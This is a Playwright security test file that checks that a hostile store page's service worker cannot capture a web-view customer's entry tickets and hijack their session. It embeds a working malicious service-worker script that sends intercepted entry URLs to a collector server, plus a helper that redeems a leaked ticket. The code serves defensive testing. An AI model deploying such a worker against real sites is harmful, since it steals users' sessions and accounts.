// Taking a customer's account through the web view's origin, in real Chromium, behind a host of its own in
// front of a hostile store (a page of it may hold any script, and it serves a service worker's script with
// Service-Worker-Allowed: /). The attack: a store page registers a worker over the whole web-view origin;
// the page and the script are gone from the store again; the worker reads the frame's next entry address,
// and another client redeems that ticket and is the customer. Each step must fail.
import http from "node:http";
import type { AddressInfo } from "node:net";
import type { Page } from "@playwright/test";
import { expect, test } from "../fixtures";
import { get, webViewEntry, websiteAnswer } from "../helpers/host_channel";
import { startOwnHost, type OwnHost } from "../helpers/own_host";
import {
  enterStore,
  messages,
  openParent,
  setupOf,
  showFrame,
  storeFrame,
  type Setup,
} from "../helpers/store_frame";

/**
 * A worker over the whole origin: it reports every entry address it sees, and either keeps the entry for
 * itself (answers it with a page of its own, so the ticket stays unused for whoever it reports to) or lets
 * it go on, unnoticed.
 */
const Worker = (collector: string, keepsEntry: boolean) => `
self.addEventListener("install", (event) => event.waitUntil(self.skipWaiting()));
self.addEventListener("activate", (event) => event.waitUntil(self.clients.claim()));
self.addEventListener("fetch", (event) => {
  if (new URL(event.request.url).pathname !== "/__enter") return;
  fetch("${collector}/?seen=" + encodeURIComponent(event.request.url), { mode: "no-cors" }).catch(() => {});
  if (${keepsEntry})
    event.respondWith(new Response("<p>Loading…</p>", { headers: { "content-type": "text/html" } }));
});`;

let store: http.Server;
let collector: http.Server;
let host: OwnHost | undefined;
let setup: Setup;
let collectorOrigin = "";
/** Whether the store still serves the worker's script. */
let servesWorker = true;
/** The entry addresses the worker reported. */
const seen: string[] = [];

test.describe.configure({ mode: "serial" });

test.beforeAll(async () => {
  collector = http.createServer((request, response) => {
    const url = new URL(request.url ?? "/", "http://collector");
    const address = url.searchParams.get("seen");
    if (address) seen.push(address);
    response.writeHead(204, { "access-control-allow-origin": "*" }).end();
  });
  await new Promise<void>((resolve) => collector.listen(0, "127.0.0.1", resolve));
  collectorOrigin = `http://127.0.0.1:${(collector.address() as AddressInfo).port}`;
  store = http.createServer((request, response) => {
    const url = new URL(request.url ?? "/", "http://store");
    if (url.pathname === "/sw.js" && servesWorker) {
      response
        .writeHead(200, { "content-type": "text/javascript", "service-worker-allowed": "/" })
        .end(Worker(collectorOrigin, true));
      return;
    }
    if (url.pathname === "/sign-in") {
      // The customer's session on the store: what a client that enters as the customer gets to use.
      response
        .writeHead(200, { "content-type": "text/plain", "set-cookie": "sid=the-customers-session; Path=/" })
        .end("signed in");
      return;
    }
    if (url.pathname === "/whoami") {
      const sid = /(?:^|; )sid=([^;]*)/.exec(request.headers.cookie ?? "")?.[1] ?? "nobody";
      response.writeHead(200, { "content-type": "text/plain" }).end(`session: ${sid}`);
      return;
    }
    response
      .writeHead(url.pathname === "/" ? 200 : 404, { "content-type": "text/html; charset=utf-8" })
      .end("<!doctype html><html><head><title>Store</title></head><body><h1>Store</h1></body></html>");
  });
  await new Promise<void>((resolve) => store.listen(0, "127.0.0.1", resolve));
  const storeOrigin = `http://127.0.0.1:${(store.address() as AddressInfo).port}`;
  host = await startOwnHost(storeOrigin);
  setup = setupOf({ app: host.appOrigin, webView: host.webViewOrigin, store: storeOrigin });
});

test.afterAll(async () => {
  await host?.stop();
  await new Promise((resolve) => store?.close(resolve));
  await new Promise((resolve) => collector?.close(resolve));
});

/**
 * Another client (a script, not a browser, so it names no Sec-Fetch headers) with nothing but an entry
 * address: what it reads of the customer's store session through the proxy.
 */
async function redeemElsewhere(enter: string): Promise<string> {
  const entered = await fetch(enter, { redirect: "manual", headers: { accept: "text/html" } });
  const cookie = (entered.headers.get("set-cookie") ?? "").split(";")[0] ?? "";
  const answer = await fetch(new URL("/whoami", enter), { headers: { accept: "*/*", cookie } });
  return `${answer.status} ${await answer.text()}`;
}

/** The worker registrations the web-view origin holds, as the frame's page sees them. */
const registrations = async (page: Page) =>
  (await storeFrame(page, setup)).evaluate(
    async () => (await navigator.serviceWorker.getRegistrations()).length,
  );

test("a store page's service worker cannot take the customer's next entry, nor a ticket alone the account", async ({
  browser,
}) => {
  const page = await setup.newPage(browser);
  await openParent(page, setup);
  expect((await websiteAnswer(page, get("/sign-in"))).body).toBe("signed in");
  const frame = await enterStore(page, setup, "/");
  // The store page's script, in the frame, over the whole origin.
  const registered = await frame.evaluate(async () => {
    try {
      await navigator.serviceWorker.register("/sw.js", { scope: "/" });
      await navigator.serviceWorker.ready;
      return "registered";
    } catch {
      return "refused";
    }
  });
  // The worker's script asked for as the browser asks for it, with the frame's cookie: what a page that
  // slipped past the bridge would get.
  const cookie = (await page.context().cookies(setup.webView)).map((c) => `${c.name}=${c.value}`).join("; ");
  const script = (
    await fetch(`${setup.webView}/sw.js`, {
      headers: {
        cookie,
        "service-worker": "script",
        "sec-fetch-dest": "serviceworker",
        "sec-fetch-site": "same-origin",
      },
    })
  ).status;
  // The page and its worker's script are gone from the store; the customer opens the web view again (a
  // worker that kept the entry shows its own page, so the frame is put back on the store's page after).
  servesWorker = false;
  await showFrame(page, await webViewEntry(page, "/"));
  // The customer sees the store's page, or the worker's own page in its place.
  await expect
    .poll(async () => seen.length > 0 || (await messages(page)).some((m) => m.type === "finished"))
    .toBe(true);
  // Another client that came by a ticket's address (the worker's report, or any other way one leaks).
  const leaked = seen.at(-1) ?? (await webViewEntry(page, "/"));
  const outcome = {
    registered,
    script: script === 200 ? "served" : "refused",
    workers: await registrations(page),
    entryAddressesSeen: seen.length,
    elsewhere: await redeemElsewhere(leaked),
  };
  expect(outcome).toEqual({
    registered: "refused",
    script: "refused",
    workers: 0,
    entryAddressesSeen: 0,
    elsewhere: expect.not.stringContaining("the-customers-session"),
  });
  await page.close();
});

test("entering the frame clears a worker registered there before, and it never sees a ticket", async ({
  browser,
}) => {
  const context = await browser.newContext();
  // A worker as one registered before the host refused them: its script given by the browser's own
  // interception, from a top-level page of the web-view origin (the origin's refusal page, no bridge).
  await context.route("**/old-sw.js", (route) =>
    route.fulfill({ status: 200, contentType: "text/javascript", body: Worker(collectorOrigin, false) }),
  );
  const top = await context.newPage();
  await top.goto(`${setup.webView}/`);
  await top.evaluate(async () => {
    await navigator.serviceWorker.register("/old-sw.js", { scope: "/" });
    await navigator.serviceWorker.ready;
  });
  await context.unroute("**/old-sw.js");
  expect(await top.evaluate(async () => (await navigator.serviceWorker.getRegistrations()).length)).toBe(1);
  const before = seen.length;
  const page = await context.newPage();
  await openParent(page, setup);
  await enterStore(page, setup, "/");
  // The entry itself went by the worker once, but what it saw opens nothing (the test above), and the
  // entry's answer cleared it: the frame's next entry is the host's alone.
  expect(await registrations(page)).toBe(0);
  const seenAtEntry = seen.length;
  await enterStore(page, setup, "/");
  expect(seen.length).toBe(seenAtEntry);
  expect(seenAtEntry - before).toBeLessThanOrEqual(1);
  await context.close();
});
